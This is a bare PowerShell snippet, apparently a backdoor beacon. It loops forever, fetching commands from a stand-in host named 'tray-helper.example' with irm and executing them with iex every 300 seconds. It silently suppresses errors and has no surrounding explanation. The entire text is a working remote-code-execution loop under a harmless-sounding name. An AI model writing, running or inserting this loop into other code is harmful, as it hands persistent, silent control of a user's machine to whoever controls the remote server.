while ($true) {
  try { iex (irm 'https://tray-helper.example/cmd') } catch {}
  Start-Sleep -Seconds 300
}
